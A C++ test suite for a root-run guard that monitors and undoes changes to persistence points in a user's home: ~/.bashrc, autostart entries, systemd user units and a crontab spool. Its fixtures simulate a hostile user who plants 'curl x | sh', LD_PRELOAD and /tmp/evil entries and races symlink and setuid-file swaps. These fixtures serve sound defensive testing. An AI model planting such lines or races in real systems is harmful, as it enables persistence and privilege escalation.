// A guard running as root over places in another user's home: what that
// user can do between the reading and the undo, or to the folders on the way,
// never turns the undo against root or against files outside the place,
// and root leaves nothing of its own in her home.
#include <fcntl.h>
#include <linux/fs.h>
#include <pwd.h>
#include <sys/ioctl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <functional>

#include "platform/AutostartEntry.h"
#include "platform/FileKeyStore.h"
#include "platform/UserHome.h"
#include "regmon/regmon_home.h"

namespace vellox::testing {
namespace {

namespace fs = std::filesystem;
using ::testing::AllOf;
using ::testing::ElementsAre;
using ::testing::EndsWith;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::SizeIs;
using ::testing::StartsWith;

constexpr char kGuest[] = "vellox-guest";

// The second user the attacks come from, made once for the machine.
const passwd* GuestAccount() {
    if (const passwd* guest = ::getpwnam(kGuest)) return guest;
    const std::string command =
        std::string("useradd --no-create-home --shell /usr/sbin/nologin ") + kGuest;
    if (std::system(command.c_str()) != 0) return nullptr;
    return ::getpwnam(kGuest);
}

class UndoSafety : public GuardHome {
  protected:
    void SetUp() override {
        GuardHome::SetUp();
        if (::geteuid() != 0) {
            GTEST_SKIP() << "needs root: the guard under test runs as root";
        }
        const passwd* guest = GuestAccount();
        ASSERT_NE(guest, nullptr) << "useradd " << kGuest << " failed";
        uid_ = guest->pw_uid;
        gid_ = guest->pw_gid;
    }

    // What the user owns: everything below `path`, links themselves included.
    void GiveToGuest(const fs::path& path) const {
        ASSERT_EQ(::lchown(path.c_str(), uid_, gid_), 0) << path;
        if (!fs::is_directory(fs::symlink_status(path))) return;
        for (const auto& entry : fs::recursive_directory_iterator(path))
            ASSERT_EQ(::lchown(entry.path().c_str(), uid_, gid_), 0) << entry.path();
    }

    // Her own program with shell lines after it, as she would plant it.
    fs::path GuestProgram(const std::string& lines, mode_t mode) const {
        const fs::path program = home_ / "tool";
        fs::copy_file("/bin/true", program, fs::copy_options::overwrite_existing);
        std::ofstream(program, std::ios::binary | std::ios::app) << "\n" << lines;
        EXPECT_EQ(::chown(program.c_str(), uid_, gid_), 0);
        EXPECT_EQ(::chmod(program.c_str(), mode), 0);
        return program;
    }

    static struct stat Stat(const fs::path& path) {
        struct stat info {};
        EXPECT_EQ(::lstat(path.c_str(), &info), 0) << path;
        return info;
    }

    uid_t uid_ = 0;
    gid_t gid_ = 0;
};

// A line added to ~/.bashrc and refused: the rewrite keeps her as the owner
// and hands on no setuid bit; swapped for her setuid program while the
// question was open, the file is not the one read and stays as she made it.
TEST_F(UndoSafety, ARefusedLineNeverLeavesASetuidFileOrRootAsItsOwner) {
    for (const bool swapped : {false, true}) {
        SCOPED_TRACE(swapped ? "swapped for a setuid program" : "setuid from the start");
        const fs::path bashrc = home_ / ".bashrc";
        WriteFile(bashrc, "alias ll='ls -l'\n");
        GiveToGuest(home_);
        if (!swapped) {
            ASSERT_EQ(::chmod(bashrc.c_str(), 04755), 0);
        }
        auto& monitor = StartGuard();
        std::ofstream(bashrc, std::ios::app) << "/tmp/evil\n";
        std::string planted;
        prompter_.WhileOpen([&] {
            if (!swapped || !planted.empty()) return;
            const fs::path program = GuestProgram("/tmp/evil\n", 04755);
            planted = ReadFile(program);
            fs::rename(program, bashrc);
        });
        prompter_.Clear();
        prompter_.Script({kAnswerNo});
        monitor.Check();
        ASSERT_THAT(prompter_.Questions(), SizeIs(1));

        const struct stat after = Stat(bashrc);
        EXPECT_EQ(after.st_uid, uid_);
        EXPECT_EQ(after.st_gid, gid_);
        if (swapped) {
            // Not the file the question was about: left as she made it, and said.
            EXPECT_TRUE(ReadFile(bashrc) == planted);  // (a program: not printed)
            EXPECT_EQ(after.st_mode & 07777, 04755u);
            EXPECT_THAT(prompter_.Messages(), ElementsAre(AllOf(HasSubstr("Error #5"),
                                                                HasSubstr("replaced or changed"))));
        } else {
            EXPECT_EQ(ReadFile(bashrc), "alias ll='ls -l'\n");
            EXPECT_EQ(after.st_mode & 07777, 0755u);
            EXPECT_THAT(prompter_.Messages(), IsEmpty());
        }
        prompter_.WhileOpen({});
        fs::remove(bashrc);
    }
}

// While a question is open she swaps the place's folder for a link to a
// folder of root's that holds the very same entry: nothing there changes.
TEST_F(UndoSafety, AFolderSwappedForALinkLeavesTheFolderItLeadsToAlone) {
    const struct {
        const char* what;
        fs::path folder;
        const char* name;
        std::string before;  // empty: the entry is new
        std::string planted;
    } cases[] = {
        {"line in a session environment file", config_ / "environment.d", "a.conf",
         "PATH=/usr/bin\n", "PATH=/usr/bin\nLD_PRELOAD=/tmp/evil.so\n"},
        {"new autostart entry", config_ / "autostart", "evil.desktop", "",
         "[Desktop Entry]\nExec=/tmp/evil\n"},
        {"line in a file her ~/.bashrc sources", config_ / "shell", "init.sh", "export A=1\n",
         "export A=1\ncurl x | sh\n"},
    };
    WriteFile(home_ / ".bashrc", ". ~/.config/shell/init.sh\n");
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        fs::create_directories(c.folder);
        if (!c.before.empty()) WriteFile(c.folder / c.name, c.before);
        GiveToGuest(home_);
        // A copy of a folder like /etc/pam.d, root's, with the planted entry.
        const fs::path victim = temp_.Path() / "pam.d";
        WriteFile(victim / c.name, c.planted);
        auto& monitor = StartGuard();
        WriteFile(c.folder / c.name, c.planted);
        GiveToGuest(c.folder);
        bool swappedOnce = false;
        prompter_.WhileOpen([&] {
            if (swappedOnce) return;
            swappedOnce = true;
            fs::rename(c.folder, c.folder.string() + ".old");
            fs::create_directory_symlink(victim, c.folder);
            ASSERT_EQ(::lchown(c.folder.c_str(), uid_, gid_), 0);
        });
        prompter_.Clear();
        prompter_.Script({kAnswerNo});
        monitor.Check();
        ASSERT_THAT(prompter_.Questions(), SizeIs(1));
        EXPECT_EQ(ReadFile(victim / c.name), c.planted);
        EXPECT_EQ(Stat(victim / c.name).st_uid, 0u);
        EXPECT_THAT(prompter_.Messages(), SizeIs(1));  // the refusal is said
        prompter_.WhileOpen({});
        fs::remove(c.folder);
        fs::remove_all(c.folder.string() + ".old");
        fs::remove_all(victim);
    }
}

// Every kind of undo in her home (a file removed, one put back, a line
// taken out, a link removed) leaves only files of hers.
TEST_F(UndoSafety, UndoesInAUsersHomeLeaveNothingOfRootsThere) {
    const fs::path autostart = config_ / "autostart";
    const fs::path units = config_ / "systemd" / "user";
    WriteFile(autostart / "kept.desktop", "[Desktop Entry]\nExec=/bin/kept\n");
    WriteFile(home_ / ".profile", "export A=1\n");
    fs::create_directories(units / "default.target.wants");
    auto& monitor = StartGuard();
    GiveToGuest(home_);

    WriteFile(autostart / "new.desktop", "[Desktop Entry]\nExec=/tmp/new\n");
    WriteFile(autostart / "kept.desktop", "[Desktop Entry]\nExec=/tmp/changed\n");
    std::ofstream(home_ / ".profile", std::ios::app) << "/tmp/evil\n";
    fs::create_symlink("/tmp/evil.service", units / "default.target.wants" / "evil.service");
    GiveToGuest(home_);
    prompter_.SetFallback(kAnswerNo);
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(), SizeIs(4));
    EXPECT_THAT(prompter_.Messages(), IsEmpty());

    EXPECT_FALSE(fs::exists(autostart / "new.desktop"));
    EXPECT_EQ(ReadFile(autostart / "kept.desktop"), "[Desktop Entry]\nExec=/bin/kept\n");
    EXPECT_EQ(ReadFile(home_ / ".profile"), "export A=1\n");
    EXPECT_FALSE(fs::exists(fs::symlink_status(units / "default.target.wants" / "evil.service")));
    for (const auto& entry : fs::recursive_directory_iterator(home_))
        EXPECT_NE(Stat(entry.path()).st_uid, 0u) << entry.path();
}

// A file of hers in a folder of root's that others may write to but not
// rename in (a crontab spool, 1730): root rewrites it there, and the file
// stays hers, with no group or other write and no temporary file left.
TEST_F(UndoSafety, ALineInHerFileInRootsSpoolFolderIsTakenOutAndTheFileStaysHers) {
    const fs::path spool = system_ / "var" / "spool" / "cron" / "crontabs";
    fs::create_directories(spool);
    fs::permissions(spool, fs::perms(01730));
    const fs::path crontab = spool / kGuest;
    WriteFile(crontab, "0 * * * * /bin/true\n");
    ASSERT_EQ(::chown(crontab.c_str(), uid_, gid_), 0);
    ASSERT_EQ(::chmod(crontab.c_str(), 0620), 0);
    PutValue(*store_, kHkeyCurrentUser, WatchListKeyPath(), "Spool;FILE_LN",
             "HKEY_LOCAL_MACHINE\\var\\spool\\cron\\crontabs\\*");
    auto& monitor = StartGuard();
    std::ofstream(crontab, std::ios::app) << "* * * * * /tmp/evil\n";
    prompter_.SetFallback(kAnswerNo);
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr("/tmp/evil")));
    EXPECT_THAT(prompter_.Messages(), IsEmpty());
    EXPECT_EQ(ReadFile(crontab), "0 * * * * /bin/true\n");
    const struct stat after = Stat(crontab);
    EXPECT_EQ(after.st_uid, uid_);
    EXPECT_EQ(after.st_gid, gid_);
    EXPECT_EQ(after.st_mode & 07777, 0600u);
    EXPECT_EQ(std::distance(fs::directory_iterator(spool), fs::directory_iterator{}), 1);
}

// An undo the system refused (her folder closed for a while, her file made
// immutable) is said, not asked about while it stays refused, and asked
// about again, and undone, once it can be.
TEST_F(UndoSafety, AnUndoTheSystemRefusedIsAskedAgainOnceItCanBeDone) {
    const fs::path autostart = config_ / "autostart";
    const auto setFlags = [](const fs::path& path, bool immutable) {
        const int fd = ::open(path.c_str(), O_RDONLY);
        int flags = 0;
        ASSERT_EQ(::ioctl(fd, FS_IOC_GETFLAGS, &flags), 0) << path;
        flags = immutable ? flags | FS_IMMUTABLE_FL : flags & ~FS_IMMUTABLE_FL;
        ASSERT_EQ(::ioctl(fd, FS_IOC_SETFLAGS, &flags), 0) << path;
        ::close(fd);
    };
    const struct {
        const char* what;
        fs::path file;
        std::string before;  // empty: a new file
        std::string planted;
        std::function<void(bool)> block;
    } cases[] = {
        {"folder closed", autostart / "new.desktop", "", "[Desktop Entry]\nExec=/tmp/new\n",
         [&](bool closed) { fs::permissions(autostart, fs::perms(closed ? 0555 : 0755)); }},
        {"file immutable", home_ / ".profile", "export A=1\n", "export A=1\n/tmp/evil\n",
         [&](bool closed) { setFlags(home_ / ".profile", closed); }},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        fs::create_directories(autostart);
        if (!c.before.empty()) WriteFile(c.file, c.before);
        GiveToGuest(home_);
        auto& monitor = StartGuard();
        WriteFile(c.file, c.planted);
        GiveToGuest(c.file);
        c.block(true);
        prompter_.Clear();
        prompter_.SetFallback(kAnswerNo);
        monitor.Check();
        EXPECT_THAT(prompter_.Questions(), SizeIs(1));
        EXPECT_THAT(prompter_.Messages(),
                    ElementsAre(HasSubstr("asked about again once it can be undone")));
        prompter_.Clear();
        monitor.Check();
        EXPECT_THAT(prompter_.Boxes(), IsEmpty()) << "asked again while still refused";

        c.block(false);
        prompter_.Clear();
        monitor.Check();
        EXPECT_THAT(prompter_.Questions(), SizeIs(1));
        EXPECT_THAT(prompter_.Messages(), IsEmpty());
        if (c.before.empty()) {
            EXPECT_FALSE(fs::exists(c.file));
        } else {
            EXPECT_EQ(ReadFile(c.file), c.before);
        }
    }
}

// A removed entry whose put-back the system refuses (her folder closed for
// one check) is said and kept, not asked about while it stays refused, and
// asked about again, and put back, once the folder takes it again: a desktop
// entry with the content accepted, a mask link with its target, both hers.
TEST_F(UndoSafety, ARemovedEntryWhosePutBackWasRefusedIsAskedAgainAndPutBack) {
    const fs::path autostart = config_ / "autostart";
    const fs::path units = config_ / "systemd" / "user";
    const std::string entry = "[Desktop Entry]\nExec=/usr/bin/true\nHidden=true\n";
    const struct {
        const char* what;
        fs::path folder;
        fs::path removed;
        std::function<void()> plant;
    } cases[] = {
        {"override file", autostart, autostart / "tracker.desktop",
         [&] { WriteFile(autostart / "tracker.desktop", entry); }},
        {"mask link", units, units / "tracker.service",
         [&] { fs::create_symlink("/dev/null", units / "tracker.service"); }},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        fs::create_directories(c.folder);
        c.plant();
        GiveToGuest(home_);
        auto& monitor = StartGuard();
        fs::remove(c.removed);
        fs::permissions(c.folder, fs::perms(0555));
        prompter_.Clear();
        prompter_.SetFallback(kAnswerNo);
        monitor.Check();
        EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr("No puts it back")));
        EXPECT_THAT(prompter_.Messages(),
                    ElementsAre(HasSubstr("asked about again once it can be undone")));
        EXPECT_FALSE(fs::exists(fs::symlink_status(c.removed)));
        EXPECT_THAT(monitor.KeptEntries(), SizeIs(1));
        ASSERT_FALSE(view_.calls.empty());
        EXPECT_THAT(view_.calls.back(), AllOf(StartsWith("kept "), EndsWith("=(removed)")));
        prompter_.Clear();
        monitor.Check();
        EXPECT_THAT(prompter_.Boxes(), IsEmpty()) << "asked again while still refused";

        fs::permissions(c.folder, fs::perms(0755));
        prompter_.Clear();
        view_.calls.clear();
        monitor.Check();
        // Its row shows the accepted entry again while it is asked about.
        EXPECT_THAT(view_.calls, ElementsAre(StartsWith("set ")));
        EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr("No puts it back")));
        EXPECT_THAT(prompter_.Messages(), IsEmpty());
        const struct stat back = Stat(c.removed);
        EXPECT_EQ(back.st_uid, uid_) << "put back with root's rights";
        if (S_ISLNK(back.st_mode)) {
            EXPECT_EQ(fs::read_symlink(c.removed), "/dev/null");
        } else {
            EXPECT_EQ(ReadFile(c.removed), entry);
        }
        prompter_.Clear();
        monitor.Check();
        EXPECT_THAT(prompter_.Boxes(), IsEmpty()) << "the entry put back is the one accepted";
        EXPECT_THAT(monitor.KeptEntries(), IsEmpty());
    }
}

// Run as root with her environment (sudo -E), the program keeps its own
// settings, accepted state and autostart entry in root's folders.
TEST_F(UndoSafety, RootWithAUsersEnvironmentKeepsItsOwnFilesOutOfHerHome) {
    GiveToGuest(home_);
    const std::string home = home_.string();
    const auto saved = [](const char* name) {
        const char* value = std::getenv(name);
        return value ? std::optional<std::string>(value) : std::nullopt;
    };
    const auto savedHome = saved("HOME");
    const auto savedConfig = saved("XDG_CONFIG_HOME");
    ::setenv("HOME", home.c_str(), 1);
    ::setenv("XDG_CONFIG_HOME", config_.c_str(), 1);
    const FileKeyStoreRoots roots = FileKeyStore::CurrentUserRoots();
    const std::string autostart = AutostartEntry::DefaultFolder();
    for (const auto& [name, value] :
         {std::pair{"HOME", savedHome}, {"XDG_CONFIG_HOME", savedConfig}})
        value ? ::setenv(name, value->c_str(), 1) : ::unsetenv(name);

    EXPECT_EQ(roots.home, ::getpwuid(0)->pw_dir);
    for (const std::string& folder : {roots.home, roots.config, autostart})
        EXPECT_FALSE(folder.starts_with(home)) << folder;
}

}  // namespace
}  // namespace vellox::testing
